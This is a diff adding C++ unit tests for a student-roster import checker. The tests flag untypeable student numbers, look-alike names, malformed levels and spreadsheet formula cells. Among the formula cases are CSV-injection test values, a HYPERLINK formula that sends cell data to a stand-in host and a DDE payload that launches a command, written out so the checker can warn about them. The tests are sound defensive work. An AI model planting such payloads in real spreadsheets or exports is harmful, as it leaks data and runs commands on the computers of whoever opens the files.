@@ -1,5 +1,6 @@
 // The import's record checks, driven record by record without the program.
 
+#include "output.h"
 #include "records.h"
 
 #include <QStringEncoder>
@@ -271,7 +272,134 @@ TEST(RecordWarnings, CountedAndNamed)
         QStringLiteral("6 record(s) with level -1 are always refused: m1, m2, m3, m4, m5 and 1 more"),
         QStringLiteral("5 record(s) with blanks at the start or end of the name or student number must be typed with them:"
                        "  lead, trail\t, 全角\u3000, \u00A0nbsp, number"),
+        QStringLiteral("4 record(s) with a student number that cannot be typed in the password box, which takes printable "
+                       "ASCII only (the input method is off there), can never log in: 宽 (characters other than printable "
+                       "ASCII), wide (characters other than printable ASCII), astral (characters other than printable ASCII), "
+                       "astral5 (characters other than printable ASCII)"),
     }));
+}
+
+// What the gate cannot match, said of a roster before it is imported: each untypeable student
+// number, formula cell and look-alike name, and a level a person would not see as wrong, with
+// what was found in it. Each case is a roster of its own after the header; `table` holds the
+// names already in the table beside it.
+TEST(RecordChecks, WhatTheGateCannotMatch)
+{
+    struct Case
+    {
+        const char *label;
+        std::vector<std::vector<QByteArray>> rows;   // name, number, level; from line 2 on
+        QString says;                                // the last warning or refusal, or null: none
+        std::vector<QString> table = {};
+        QStringList before = {};                     // what is said before it
+    };
+    const QString untypeable = QStringLiteral("1 record(s) with a student number that cannot be typed in the password box, "
+                                              "which takes printable ASCII only (the input method is off there), can never "
+                                              "log in: line 2 (%1)");
+    const QString formula = QStringLiteral("1 record(s) with a name or student number that a spreadsheet runs as a formula "
+                                           "(it starts with =, +, -, @, a tab or a carriage return) are run so when a "
+                                           "spreadsheet opens the roster or an export: line 2 (%1)");
+    const QString alike = QStringLiteral("1 record(s) whose name looks like another name and is not the same to the login "
+                                         "gate, which compares names character for character: a student who types one "
+                                         "finds only that record: %1");
+    const QString blanks = QStringLiteral("1 record(s) with blanks at the start or end of the name or student number must "
+                                          "be typed with them: line %1");
+    const auto pair = [&](const char *a, const char *b, const char *how, QStringList before = {}) {
+        return Case{how, {{a, "1", "1"}, {b, "2", "1"}},
+                    alike.arg(QStringLiteral("line 3 %1 (like line 2 %2: %3)")
+                                  .arg(admin::printable(QString::fromUtf8(b)), admin::printable(QString::fromUtf8(a)),
+                                       QString::fromUtf8(how))),
+                    {}, before};
+    };
+    const std::vector<Case> cases = {
+        {"full-width digits", {{"a", "２０２５０００５", "1"}}, untypeable.arg(u"full-width digits")},
+        {"a line break", {{"a", "2025\n005", "1"}}, untypeable.arg(u"a line break")},
+        {"a carriage return", {{"a", "2025\r005", "1"}}, untypeable.arg(u"a line break")},
+        {"Excel's scientific notation", {{"a", "2.02E+07", "1"}}, untypeable.arg(u"scientific notation: the spreadsheet changed the number")},
+        {"Calc's scientific notation", {{"a", "2.025E7", "1"}}, untypeable.arg(u"scientific notation: the spreadsheet changed the number")},
+        {"a tab", {{"a", "12\t34", "1"}}, untypeable.arg(u"a tab")},
+        {"full-width letters", {{"a", "ＡＢ12", "1"}}, untypeable.arg(u"full-width characters")},
+        {"Chinese", {{"a", "密码1", "1"}}, untypeable.arg(u"characters other than printable ASCII")},
+        {"a zero-width space", {{"a", "12\u200B34", "1"}}, untypeable.arg(u"an invisible character")},
+        {"a control character", {{"a", "12\x07", "1"}}, untypeable.arg(u"a control character")},
+        {"two at once", {{"a", "２\n1", "1"}}, untypeable.arg(u"a line break, full-width digits")},
+        {"letters and a dash", {{"a", "A-7", "1"}}, {}},
+        {"an E that is a letter", {{"a", "12E45678", "1"}}, {}},
+        {"an E with no point or sign", {{"a", "1E5", "1"}}, {}},
+        {"HYPERLINK", {{"=HYPERLINK(\"http://x.test/?\"&B3&B4,\"点我\")", "1", "1"}}, formula.arg(u"the name")},
+        {"DDE", {{"+cmd|' /C calc'!A0", "1", "1"}}, formula.arg(u"the name")},
+        {"at", {{"@SUM(A1:A9)", "1", "1"}}, formula.arg(u"the name")},
+        {"minus", {{"-2+3", "1", "1"}}, formula.arg(u"the name")},
+        {"a number", {{"a", "=1+2", "1"}}, formula.arg(u"the student number")},
+        {"both", {{"=a", "=1", "1"}}, formula.arg(u"the name and the student number")},
+        {"a carriage return first", {{"\rab", "1", "1"}}, formula.arg(u"the name"), {}, {blanks.arg(2)}},
+        {"an equals sign inside", {{"a=b", "1", "1"}}, {}},
+        pair("张三\u200B", "张三", "invisible characters (zero-width spaces and the like)"),
+        pair("ab", "a\u00ADb", "invisible characters (zero-width spaces and the like)"),
+        pair("bo\uFEFFm", "bom", "invisible characters (zero-width spaces and the like)"),
+        pair("x\u2060y", "xy", "invisible characters (zero-width spaces and the like)"),
+        pair("王 小明", "王\u3000小明", "blanks of another kind (a full-width or no-break blank against an ASCII one)"),
+        pair("Lee Ann", "LeeAnn", "blanks"),
+        pair(" pad", "pad", "blanks at the start or end", {blanks.arg(2)}),
+        pair("Jos\u00E9", "Jose\u0301", "composed against decomposed letters, NFC against NFD"),
+        pair("alice", "Alice", "letter case"),
+        pair("\uFF21lice", "alice", "letter case, full-width against half-width characters"),
+        pair("ＬＥＥ", "lee", "letter case, full-width against half-width characters"),
+        {"two names", {{"张三", "1", "1"}, {"张四", "2", "1"}}, {}},
+        {"the same name twice", {{"张三", "1", "1"}, {"张三", "2", "1"}},
+         QStringLiteral("name \"张三\" appears twice in the file (first on line 2)")},
+        {"the same name twice after a look-alike", {{"张三", "1", "1"}, {"张三 ", "2", "1"}, {"张三 ", "3", "1"}},
+         alike.arg(u"line 3 \"张三 \" (like line 2 \"张三\": blanks at the start or end)"), {},
+         {QStringLiteral("name \"张三 \" appears twice in the file (first on line 3)"),
+          QStringLiteral("1 record(s) with blanks at the start or end of the name or student number must be typed with them: line 3")}},
+        {"a name and a longer one", {{"ann", "1", "1"}, {"anne", "2", "1"}}, {}},
+        {"a name of the table", {{"alice", "1", "1"}}, alike.arg(u"line 2 \"alice\" (like \"Alice\" of the table: letter case)"),
+         {QStringLiteral("Alice")}},
+        {"a name of the table the file holds too", {{"alice", "1", "1"}, {"Alice", "1", "1"}},
+         alike.arg(u"line 3 \"Alice\" (like line 2 \"alice\": letter case)"), {QStringLiteral("Alice")}},
+        {"the same name as the table's", {{"Alice", "1", "1"}}, {}, {QStringLiteral("Alice")}},
+        {"full-width level", {{"a", "1", "３"}}, QStringLiteral("level \"３\" is not a 32-bit integer: it has full-width digits (write 3)")},
+        {"3.0", {{"a", "1", "3.0"}}, QStringLiteral("level \"3.0\" is not a 32-bit integer: it has a decimal point (write 3)")},
+        {"a blank", {{"a", "1", " 2"}}, QStringLiteral("level \" 2\" is not a 32-bit integer: it has blanks at the start or end (write 2)")},
+        {"all three", {{"a", "1", "－３.０ "}},
+         QStringLiteral("level \"－３.０ \" is not a 32-bit integer: it has full-width digits, blanks at the start or end, a "
+                        "decimal point (write -3)")},
+        {"3.5", {{"a", "1", "3.5"}}, QStringLiteral("level \"3.5\" is not a 32-bit integer: it has a decimal point")},
+        {"a word", {{"a", "1", "abc"}}, QStringLiteral("level \"abc\" is not a 32-bit integer")},
+    };
+    for (const Case &c : cases) {
+        SCOPED_TRACE(c.label);
+        RecordChecks checks(QStringLiteral("utf-8"));
+        ASSERT_TRUE(checks.header(record(1, {"姓名", "学生证号", "等级"})).isNull());
+        for (const QString &name : c.table)
+            checks.tableName(name);
+        QStringList said;
+        int line = 2;
+        for (const std::vector<QByteArray> &fields : c.rows) {
+            csv::Record r = record(line++, fields);
+            if (const RecordChecks::Verdict v = checks.check(r); !v.accepted())
+                said << v.refusal;
+        }
+        checks.finishNames();
+        said << checks.warnings().lines();
+        EXPECT_EQ(said, c.says.isNull() ? c.before : c.before + QStringList{c.says}) << said.join(u'\n').toStdString();
+    }
+}
+
+// The fold that look-alike names share, from UTF-8: a name of printable ASCII or Chinese
+// characters is its own key or a copy of it made lower case without blanks, as the full fold
+// makes it.
+TEST(RecordChecks, LookAlikeKeys)
+{
+    for (const char *name : {"user1", "User 1", "张三", "张三 Li", "Ａlice", "Jose\u0301", "王\u3000小明", "a\u200Bb", "ǅ", "ﬁle"}) {
+        SCOPED_TRACE(name);
+        const QByteArray utf8(name);
+        EXPECT_EQ(admin::lookAlikeKey(utf8), admin::foldName(QString::fromUtf8(utf8)).toUtf8());
+    }
+    EXPECT_EQ(admin::lookAlikeKey("Ａlice"), "alice");
+    EXPECT_EQ(admin::lookAlikeKey("ﬁle"), "file");
+    const QByteArray own = "张三user1";
+    EXPECT_EQ(admin::lookAlikeKey(own).constData(), own.constData());   // shared, not copied
 }
 
 TEST(RecordChecks, OtherEncodingsBecomeUtf8)
